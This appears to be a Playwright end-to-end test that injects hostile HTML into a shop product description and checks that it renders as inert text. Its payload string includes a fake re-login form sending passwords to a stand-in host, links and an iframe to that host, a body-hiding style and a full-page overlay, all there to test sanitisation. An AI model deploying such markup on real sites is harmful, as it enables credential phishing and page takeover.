/*
 * Puts markup into a product description, opens that product as a buyer and checks that the words
 * stay while forms, styles, frames and links have no effect. The altered description is slipped
 * into the product's answer, and main-frame navigations are recorded from the start.
 */
import { expect, type Page, test } from './fixtures';
import { shoppers, startSignedIn } from './helpers';

const top = (page: Page) => page.locator('[data-page-top]');

// What a seller could write into a description to take the app over.
const hostile = [
  '<p>Sturdy canvas, <b>roomy</b>.</p>',
  '<form action="https://evil.example/steal"><input name="password" placeholder="Password"><button>Log in again</button></form>',
  '<form><button type="submit">Reload</button></form>',
  '<a href="https://evil.example/">See more</a>',
  '<style>body { display: none !important }</style>',
  '<div style="position: fixed; inset: 0; z-index: 99999; background: red; color: red">Cover</div>',
  '<img src="/images/no_images.png" usemap="#m" alt="map"><map name="m"><area href="https://evil.example/" shape="rect" coords="0,0,400,400"></map>',
  '<iframe src="https://evil.example/"></iframe>',
].join('');

test('a description written to take over the app shows as text and cannot navigate, submit or restyle', async ({ page }) => {
  const left: string[] = [];
  // Frames inside the page raise this event too; the main frame alone shows whether the app was
  // left.
  page.on('framenavigated', (frame) => {
    if (frame === page.mainFrame()) left.push(frame.url());
  });
  // Registered before the app starts, so the product's first request is already caught. The rest
  // of the real answer is kept.
  await page.route('**/wp-json/wc/v3/products/1204', async (route) => {
    const answer = await route.fetch();
    const product = (await answer.json()) as Record<string, unknown>;
    await route.fulfill({ response: answer, json: { ...product, description: hostile } });
  });
  await startSignedIn(page, shoppers.marcus);
  await top(page).getByTestId('product-tile').filter({ hasText: 'Canvas Beach Tote' }).click();
  const description = top(page).getByText('Sturdy canvas');
  await expect(description).toBeVisible();
  const box = description.locator('xpath=ancestor::div[1]');
  // Opening the app navigates as well, so only entries after this point count.
  const pagesBefore = left.length;

  await expect(box.locator('form, input, button, style, map, area, iframe')).toHaveCount(0);
  await expect(top(page).getByText('Cover')).toHaveCSS('position', 'static');
  await expect(page.locator('body')).toBeVisible();

  await box.getByText('See more').click();
  // The picture came with a clickable area; had it stayed, this click could follow its link.
  await top(page).getByRole('img', { name: 'map' }).click();
  await expect(top(page).getByRole('heading', { name: 'Product Details' })).toBeVisible();
  expect(left.slice(pagesBefore)).toEqual([]);
  expect(page.url()).not.toContain('evil.example');
});
